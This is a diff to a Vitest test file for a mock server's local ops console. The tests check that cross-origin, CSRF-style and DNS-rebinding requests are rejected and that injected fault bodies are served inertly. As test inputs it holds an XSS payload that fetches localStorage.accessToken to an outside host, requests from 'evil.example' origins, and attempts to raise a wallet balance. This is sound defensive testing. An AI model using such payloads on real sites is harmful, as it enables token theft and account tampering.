@@ -3,6 +3,7 @@ import { afterEach, describe, expect, it } from 'vitest'
 import { gate, loggedInMember, tenantHeaders, testApp } from '../testing/helpers'
 import { isLoopback } from './ops'
 import { FaultStore, parseFault } from './faults'
+import { localHeaders } from '../lib/siteGuard'
 
 let app: FastifyInstance
 
@@ -11,7 +12,7 @@ afterEach(async () => {
 })
 
 const ops = (method: 'GET' | 'POST' | 'DELETE', url: string, payload?: unknown) =>
-  app.inject({ method, url: '/ops' + url, payload: payload as never }).then((r) => r.json())
+  app.inject({ method, url: '/ops' + url, payload: payload as never, headers: localHeaders }).then((r) => r.json())
 
 describe('ops access', () => {
   it.each([
@@ -121,12 +122,13 @@ describe('injected faults', () => {
     expect(body.code).toBe(503)
   })
 
-  it('answers a raw body such as an HTML error page', async () => {
+  it('answers a raw body such as an HTML error page, as text that no browser renders', async () => {
     app = await testApp()
     await ops('POST', '/faults', { path: settingPath, status: 502, body: '<html><body>502 Bad Gateway</body></html>' })
     const res = await app.inject({ url: '/gate' + settingPath, headers: tenantHeaders })
     expect(res.statusCode).toBe(502)
-    expect(res.headers['content-type']).toContain('text/html')
+    expect(res.headers['content-type']).toContain('text/plain')
+    expect(res.headers['x-content-type-options']).toBe('nosniff')
     expect(res.body).toBe('<html><body>502 Bad Gateway</body></html>')
   })
 
@@ -166,7 +168,7 @@ describe('injected faults', () => {
     const base = `http://127.0.0.1:${port}`
     const post = await fetch(`${base}/ops/faults`, {
       method: 'POST',
-      headers: { 'content-type': 'application/json' },
+      headers: { 'content-type': 'application/json', ...localHeaders },
       body: JSON.stringify({ path: settingPath, drop: true, times: 1 }),
     })
     expect((await post.json()).code).toBe(0)
@@ -206,6 +208,8 @@ describe('member and token ops', () => {
   it.each([
     [{ mobile: '123' }, '手机号格式不正确'],
     [{ mobile: '13800138000', payWalletBalance: -1 }, 'payWalletBalance 须为不小于 0 的金额（元）'],
+    [{ mobile: '13800138000', payWalletBalance: 1e300 }, 'payWalletBalance 须为不小于 0 的金额（元）'],
+    [{ mobile: '13800138000', virtualCoinWalletBalance: 1e300 }, 'virtualCoinWalletBalance 须为不小于 0 的整数'],
     [{ mobile: '13800138000', virtualCoinWalletBalance: 1.5 }, 'virtualCoinWalletBalance 须为不小于 0 的整数'],
     [{ mobile: '13800138000', isAuthenticated: 'yes' }, 'isAuthenticated 须为 true 或 false'],
   ])('refuses the member patch %j', async (body, msg) => {
@@ -231,5 +235,101 @@ describe('member and token ops', () => {
     await ops('POST', '/tokens/expire', { refresh: true })
     const refreshed = await gate(app, { method: 'POST', url: `/app-api/miniapp/auth/refresh-token?refreshToken=${me.refreshToken}` })
     expect(refreshed.body.code).toBe(401)
+  })
+})
+
+describe('another web origin against the ops API', () => {
+  const evil = { origin: 'http://evil.example', 'sec-fetch-site': 'cross-site' }
+
+  it('gets no CORS grant to read an SMS code, not even in a preflight', async () => {
+    app = await testApp()
+    const read = await app.inject({ url: '/ops/sms/last?mobile=13800138000', headers: { origin: 'http://evil.example' } })
+    expect(read.headers['access-control-allow-origin']).toBeUndefined()
+    const pre = await app.inject({
+      method: 'OPTIONS',
+      url: '/ops/member',
+      headers: { origin: 'http://evil.example', 'access-control-request-method': 'POST', 'access-control-request-headers': 'content-type,x-lumoq-local' },
+    })
+    expect(pre.headers['access-control-allow-origin']).toBeUndefined()
+    expect(pre.headers['access-control-allow-headers']).toBeUndefined()
+  })
+
+  it.each([
+    ['a page of another origin with the header', { ...evil, ...localHeaders, 'content-type': 'application/json' }, JSON.stringify({ mobile: '13800138000', payWalletBalance: 99999 })],
+    ['a simple form post', { origin: 'http://evil.example', 'content-type': 'text/plain' }, JSON.stringify({ mobile: '13800138000', payWalletBalance: 99999 })],
+    ['a JSON post without the console header', { 'content-type': 'application/json' }, JSON.stringify({ mobile: '13800138000', payWalletBalance: 99999 })],
+    ['a form post with the header', { ...localHeaders, 'content-type': 'application/x-www-form-urlencoded' }, 'mobile=13800138000&payWalletBalance=99999'],
+  ])('refuses to raise a balance through %s', async (_name, headers, payload) => {
+    app = await testApp()
+    const res = await app.inject({ method: 'POST', url: '/ops/member', headers, payload })
+    expect(res.statusCode).toBe(403)
+    expect(app.db.prepare("SELECT wallet_balance_fen FROM users WHERE mobile = '13800138000'").pluck().get()).not.toBe(9999900)
+  })
+
+  it('refuses to plant a fault from another site', async () => {
+    app = await testApp()
+    const res = await app.inject({
+      method: 'POST',
+      url: '/ops/faults',
+      headers: { ...evil, 'content-type': 'text/plain' },
+      payload: JSON.stringify({ path: '/static/x.html', body: '<script>alert(localStorage.accessToken)</script>' }),
+    })
+    expect(res.statusCode).toBe(403)
+    expect(app.faults.all()).toEqual([])
+  })
+
+  it('never serves a planted body as a page or a script, even when it looks like one', async () => {
+    app = await testApp()
+    await ops('POST', '/faults', { path: '/static/evil.html', body: '<script>fetch("//x/?t="+localStorage.accessToken)</script>' })
+    const res = await app.inject({ url: '/static/evil.html' })
+    expect(res.headers['content-type']).toMatch(/^text\/plain/)
+    expect(res.headers['x-content-type-options']).toBe('nosniff')
+    expect(res.headers['content-security-policy']).toContain("default-src 'none'")
+  })
+
+  it.each([
+    ['a rebound domain name', 'attacker.example:8787', 403],
+    ['a rebound domain without a port', 'rebind.evil.example', 403],
+    ['localhost', 'localhost:8787', 200],
+    ['127.0.0.1', '127.0.0.1:8787', 200],
+    ['[::1]', '[::1]:8787', 200],
+  ])('answers a request for %s with %s', async (_name, host, status) => {
+    app = await testApp()
+    const res = await app.inject({ url: '/ops/sms/last?mobile=13800138000', headers: { host } })
+    expect(res.statusCode).toBe(status)
+  })
+
+  it('takes a host name that the settings name', async () => {
+    app = await testApp({ ALLOWED_HOSTS: ['lumoq.lan'] })
+    expect((await app.inject({ url: '/ops/', headers: { host: 'lumoq.lan:8787' } })).statusCode).toBe(200)
+    expect((await app.inject({ url: '/ops/', headers: { host: 'other.lan:8787' } })).statusCode).toBe(403)
+  })
+
+  it('accepts the console\'s own writes from its page, and shows the port it is reached on in the curl example', async () => {
+    app = await testApp()
+    const res = await app.inject({
+      method: 'POST',
+      url: '/ops/faults',
+      headers: { ...localHeaders, 'content-type': 'application/json', origin: 'http://127.0.0.1:9123', host: '127.0.0.1:9123', 'sec-fetch-site': 'same-origin' },
+      payload: { path: '/x', status: 500 },
+    })
+    expect(res.json().code).toBe(0)
+    const page = await app.inject({ url: '/ops/', headers: { host: '127.0.0.1:9123' } })
+    expect(page.body).toContain('http://127.0.0.1:9123/ops/faults')
+    expect(page.body).toContain("-H 'x-lumoq-local: 1'")
+  })
+})
+
+describe('CORS', () => {
+  const preflight = (url: string, origin: string) =>
+    app.inject({ method: 'OPTIONS', url, headers: { origin, 'access-control-request-method': 'POST', 'access-control-request-headers': 'content-type' } })
+
+  it.each([
+    ['a configured app origin on /gate', '/gate/app-api/miniapp/auth/sendSmsCode', 'http://127.0.0.1:5173', 'http://127.0.0.1:5173'],
+    ['another origin on /gate', '/gate/app-api/miniapp/auth/sendSmsCode', 'http://evil.example', undefined],
+    ['a configured app origin on the sandbox', '/sandbox/pay/confirm', 'http://127.0.0.1:5173', undefined],
+  ])('grants %s: %s', async (_name, url, origin, want) => {
+    app = await testApp({ APP_ORIGINS: ['http://127.0.0.1:5173'] })
+    expect((await preflight(url, origin)).headers['access-control-allow-origin']).toBe(want)
   })
 })
